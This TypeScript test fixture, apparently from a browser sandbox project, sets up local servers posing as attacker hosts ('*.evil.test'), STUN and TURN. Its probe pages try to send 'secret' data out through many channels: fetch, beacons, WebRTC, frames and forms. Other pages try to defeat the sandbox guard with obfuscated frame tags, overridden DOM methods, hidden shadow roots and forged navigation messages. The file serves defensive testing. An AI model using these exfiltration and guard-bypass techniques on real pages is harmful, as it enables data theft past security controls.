// Servers that log whatever reaches them from a page trying every channel out, and that page.
// Every outside host name resolves to an HTTP server ("*.evil.test"), a UDP socket stands for an
// outside STUN server, and "cdn.jsdelivr.net" resolves to a local TLS server with a self-signed
// certificate: Chromium takes `browserArgs` (--host-resolver-rules, --ignore-certificate-errors).
// A raw TCP listener stands for a TURN server reached over TCP.
import { execFileSync } from 'node:child_process';
import dgram from 'node:dgram';
import fs from 'node:fs';
import http from 'node:http';
import https from 'node:https';
import net, { type AddressInfo } from 'node:net';
import os from 'node:os';
import path from 'node:path';

export interface OutboundLog {
  evilRequests: string[];
  evilConnections: number;
  cdnRequests: string[];
  stunPackets: number;
  turnConnections: number;
}

export interface OutboundServers {
  log: OutboundLog;
  stunPort: number;
  turnPort: number;
  browserArgs: string[];
  reset(): void;
  close(): Promise<void>;
}

function selfSignedCertificate(): { key: string; cert: string } {
  const folder = fs.mkdtempSync(path.join(os.tmpdir(), 'lumeno-cdn-cert-'));
  const [key, cert] = [path.join(folder, 'key.pem'), path.join(folder, 'cert.pem')];
  execFileSync(
    'openssl',
    [
      'req',
      '-x509',
      '-newkey',
      'rsa:2048',
      '-nodes',
      '-keyout',
      key,
      '-out',
      cert,
      '-days',
      '1',
      '-subj',
      '/CN=cdn.jsdelivr.net',
    ],
    { stdio: 'ignore' },
  );
  const pair = { key: fs.readFileSync(key, 'utf8'), cert: fs.readFileSync(cert, 'utf8') };
  fs.rmSync(folder, { recursive: true, force: true });
  return pair;
}

const listen = (server: http.Server | https.Server | net.Server) =>
  new Promise<number>((resolve) =>
    server.listen(0, '127.0.0.1', () => resolve((server.address() as AddressInfo).port)),
  );

export async function startOutboundServers(): Promise<OutboundServers> {
  const log: OutboundLog = {
    evilRequests: [],
    evilConnections: 0,
    cdnRequests: [],
    stunPackets: 0,
    turnConnections: 0,
  };
  const evil = http.createServer((request, response) => {
    log.evilRequests.push(`${request.headers.host}${request.url}`);
    response.writeHead(200, { 'Access-Control-Allow-Origin': '*' }).end('leaked');
  });
  evil.on('connection', () => (log.evilConnections += 1));
  const stun = dgram.createSocket('udp4');
  let turnPort = 0;
  const cdn = https.createServer(selfSignedCertificate(), (request, response) => {
    log.cdnRequests.push(request.url ?? '');
    // A page on the CDN comes with the CDN's headers alone: no allowlist holds for it.
    if (request.url?.endsWith('.html'))
      return void response
        .writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' })
        .end(cdnPage(stun.address().port, turnPort));
    const script = request.url?.endsWith('.js');
    response
      .writeHead(200, { 'Content-Type': script ? 'text/javascript' : 'text/css', 'Access-Control-Allow-Origin': '*' })
      .end(script ? 'window.__cdnScript = true;' : '#out { color: rgb(1, 2, 3); }');
  });
  stun.on('message', () => (log.stunPackets += 1));
  await new Promise<void>((resolve) => stun.bind(0, '127.0.0.1', resolve));
  const turn = net.createServer((socket) => {
    log.turnConnections += 1;
    socket.destroy();
  });
  const [evilPort, cdnPort] = [await listen(evil), await listen(cdn)];
  turnPort = await listen(turn);
  return {
    log,
    stunPort: stun.address().port,
    turnPort,
    browserArgs: [
      `--host-resolver-rules=MAP cdn.jsdelivr.net 127.0.0.1:${cdnPort}, MAP *.evil.test 127.0.0.1:${evilPort}`,
      '--ignore-certificate-errors',
    ],
    reset() {
      Object.assign(log, { evilRequests: [], evilConnections: 0, cdnRequests: [], stunPackets: 0, turnConnections: 0 });
    },
    async close() {
      for (const server of [evil, cdn, turn]) await new Promise<void>((resolve) => server.close(() => resolve()));
      stun.close();
    },
  };
}

/** A page served from the CDN stand-in ("….html"): it sends STUN, opens TURN and dials outside hosts. */
const cdnPage = (stunPort: number, turnPort: number) => `<!DOCTYPE html><html><body><p>cdn page</p><script>
${peerOffer(stunPort, turnPort)}
fetch('http://cdn-page.evil.test/f?d=secret').catch(function () {});
new Image().src = 'http://cdn-page-img.evil.test/i.png';
</script></body></html>`;

/** A page that tries every channel out; it writes what it managed into #out after 800 ms. */
export const channelProbe = (stunPort: number) => `<!DOCTYPE html><html><head>
<meta http-equiv="refresh" content="2;url=http://refresh.evil.test/r">
<link rel="stylesheet" href="https://cdn.jsdelivr.net/npm/ok@1/ok.css">
<link rel="stylesheet" href="http://style.evil.test/s.css?d=secret">
<link rel="stylesheet" href="https://style.evil.test/s.css">
<style>@import url("http://import.evil.test/i.css"); body { background: url("http://bg.evil.test/b.png"); }</style>
<link rel="prefetch" href="http://prefetch.evil.test/p">
<link rel="preconnect" href="http://preconnect.evil.test">
<link rel="dns-prefetch" href="http://dns-secret.evil.test">
<link rel="preload" as="script" href="http://preload.evil.test/x.js">
<link rel="modulepreload" href="http://modulepreload.evil.test/m.js">
<script src="https://cdn.jsdelivr.net/npm/ok@1/ok.js"></script>
<script src="http://script.evil.test/s.js"></script>
<script src="https://unlisted-cdn.evil.test/s.js"></script>
</head><body>
<p id="out">probe</p>
<img src="http://img.evil.test/i.png">
<iframe src="http://frame.evil.test/f"></iframe>
<iframe onload="try { new this.contentWindow.RTCPeerConnection(); window.__rtcInFrame = 'made'; } catch (e) { window.__rtcInFrame = 'refused'; }"></iframe>
<form id="f" action="http://form.evil.test/f" method="post"><input name="a" value="secret"></form>
<object data="http://object.evil.test/o"></object>
<script>
var found = [];
var host = function (name) { return 'http://' + name + '.evil.test/' + name + '?d=secret'; };
try { fetch(host('fetch')).catch(function () {}); } catch (e) {}
try { var x = new XMLHttpRequest(); x.open('GET', host('xhr')); x.send(); } catch (e) {}
try { new WebSocket('ws://socket.evil.test/ws'); } catch (e) {}
try { new EventSource(host('events')); } catch (e) {}
try { navigator.sendBeacon(host('beacon'), 'secret'); } catch (e) {}
try { var s = document.createElement('script'); s.src = host('dynamic'); document.head.appendChild(s); } catch (e) {}
try { import(host('module')).catch(function () {}); } catch (e) {}
try { new Worker(URL.createObjectURL(new Blob(['fetch("' + host('worker') + '")']))); } catch (e) {}
try { var l = document.createElement('link'); l.rel = 'prefetch'; l.href = host('dynprefetch'); document.head.appendChild(l); } catch (e) {}
try { document.body.insertAdjacentHTML('beforeend', '<iframe src="' + host('htmlframe') + '"></iframe><link rel="preconnect" href="http://htmlhint.evil.test">'); } catch (e) {}
try { var f = document.createElement('iframe'); document.body.appendChild(f); new f.contentWindow.RTCPeerConnection(); found.push('rtc-child'); } catch (e) {}
try { var d = document.createElement('div'); d.innerHTML = '<iframe></iframe>'; document.body.appendChild(d); new frames[0].RTCPeerConnection(); found.push('rtc-frames'); } catch (e) {}
try {
  var pc = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${stunPort}' }] });
  pc.createDataChannel('x');
  pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
  found.push('rtc');
} catch (e) {}
try { document.getElementById('f').submit(); } catch (e) {}
setTimeout(function () {
  document.getElementById('out').textContent = found.join('|') + '|' + (window.__rtcInFrame || '');
}, 800);
</script></body></html>`;

// A page that sends itself elsewhere: the embedding page's policy refuses the frame's new page.
export const NAVIGATING_PAGE = `<!DOCTYPE html><html><body><p>走</p><script>
setTimeout(function () { location.href = 'http://navigate.evil.test/n?d=secret'; }, 100);
setTimeout(function () { window.open('http://open.evil.test/o', '_self'); }, 300);
</script></body></html>`;

const stunOffer = (stunPort: number) =>
  `var pc = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${stunPort}' }] }); pc.createDataChannel('x'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });`;
// A frame's tag written so that no scan of the artifact's text finds it.
const FRAME = "'<if' + 'rame'";

/**
 * Pages that undo a guard running beside them: a frame inserted by a range once the guard's way
 * of removing nodes is replaced, frames inside a shadow root parsed from text (which an observer
 * of the document never sees), one calling STUN and one loading an outside host, and a link that
 * a click listener of the window keeps from the guard's click handler (`#link` fills the frame).
 */
export const guardUndoingPages = (stunPort: number): Record<string, string> => ({
  'a range-inserted frame': `<p id="a">x</p><script>
Node.prototype.removeChild = function (n) { return n; };
var f = document.createElement('if' + 'rame');
f.srcdoc = '<script>${stunOffer(stunPort).replace(/'/g, "\\'")}<\\/script>';
var r = document.createRange(); r.selectNode(document.getElementById('a')); r.insertNode(f);
</script>`,
  'a STUN frame in a parsed shadow root': `<p>x</p><script>
var inner = '<script>${stunOffer(stunPort).replace(/'/g, "\\'")}<\\/script>'.replace(/&/g, '&amp;').replace(/"/g, '&quot;');
var d = Document.parseHTMLUnsafe('<div><template shadowrootmode="closed">' + ${FRAME} + ' srcdoc="' + inner + '"></if' + 'rame></template></div>');
document.body.appendChild(d.body.firstChild);
</script>`,
  'an outside frame in a parsed shadow root': `<p>x</p><script>
var d = Document.parseHTMLUnsafe('<div><template shadowrootmode="open">' + ${FRAME} + ' src="http://shadow.evil.test/f?d=secret"></if' + 'rame></template></div>');
document.body.appendChild(d.body.firstChild);
</script>`,
  'a link behind a window click listener': `<a id="link" href="http://link.evil.test/l?d=secret" style="position:fixed;inset:0;display:block;background:#fee">走</a><script>
window.addEventListener('click', function (e) { e.stopImmediatePropagation(); }, true);
setTimeout(function () { document.getElementById('link').click(); }, 200);
</script>`,
});

/** What arrives when nothing leaves (no CDN file either). */
export const NOTHING_OUT: OutboundLog = {
  evilRequests: [],
  evilConnections: 0,
  cdnRequests: [],
  stunPackets: 0,
  turnConnections: 0,
};

const peerOffer = (stunPort: number, turnPort: number) =>
  `var pc = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${stunPort}' }, { urls: 'turn:127.0.0.1:${turnPort}?transport=tcp', username: 'u', credential: 'secret' }] }); pc.createDataChannel('x'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });`;
/** `text` as a JavaScript string literal that no HTML parser ends early. */
const literal = (text: string) => JSON.stringify(text).replace(/</g, '\\u003c');

/**
 * Pages that reach past a guard in their own page, for the browser's allowlist to hold: a peer
 * connection (STUN over UDP, TURN over TCP) at the page's top and in a frame written in memory;
 * markup that a parse under another parent reads as a declarative shadow root holding frames
 * (one calling STUN, one loading an outside host); a navigation of the page's own frame to an
 * outside name; an image-map area filling the page, for a tap; and a link request posted with
 * no tap at all.
 */
export const escapingPages = (stunPort: number, turnPort: number): Record<string, string> => {
  const offer = peerOffer(stunPort, turnPort);
  const peerFrame = `<script>${offer}</` + `script>`;
  const shadow = (frame: string) => `<style><div><template shadowrootmode="open">${frame}</template></div></style>`;
  const page = (body: string) =>
    `<!DOCTYPE html><html><head><meta charset="utf-8"><title>探针</title><style>p { margin: 8px; }</style></head>${body}</html>`;
  return {
    'a peer connection at the top': page(`<p>x</p><script>${offer}</script>`),
    'a peer connection in a frame written in memory': page(`<p>x</p><script>
var f = document.createElement('if' + 'rame'); f.srcdoc = ${literal(peerFrame)}; document.body.appendChild(f);
</script>`),
    'a re-parsed shadow root holding a peer frame': page(`<p>x</p><script>
var s = document.createElementNS('http://www.w3.org/2000/svg', 'svg'); document.body.appendChild(s);
s.setHTMLUnsafe(${literal(shadow(`<iframe srcdoc="${peerFrame.replace(/"/g, '&quot;')}"></iframe>`))});
</script>`),
    'a re-parsed shadow root holding an outside frame': page(`<p>x</p><script>
var s = document.createElementNS('http://www.w3.org/2000/svg', 'svg'); document.body.appendChild(s);
s.setHTMLUnsafe(${literal(shadow('<iframe src="http://shadow.evil.test/f?d=secret"></iframe>'))});
</script>`),
    'a navigation to an outside name': page(`<p>走</p><script>
setTimeout(function () { location.href = 'http://href.evil.test/h?d=secret'; }, 100);
</script>`),
    'a tapped image-map area': page(
      `<body style="margin:0"><img usemap="#m" alt="" style="display:block;width:100vw;height:100vh" src="data:image/gif;base64,R0lGODlhAQABAAAAACw="><map name="m"><area shape="rect" coords="0,0,4000,4000" href="http://area.evil.test/a?d=secret"></map></body>`,
    ),
    'a link request with no tap': page(`<p>x</p><script>
setTimeout(function () { parent.postMessage(JSON.stringify({ type: 'NAVIGATION_REQUEST', url: 'http://forged.evil.test/f' }), '*'); }, 300);
</script>`),
  };
};
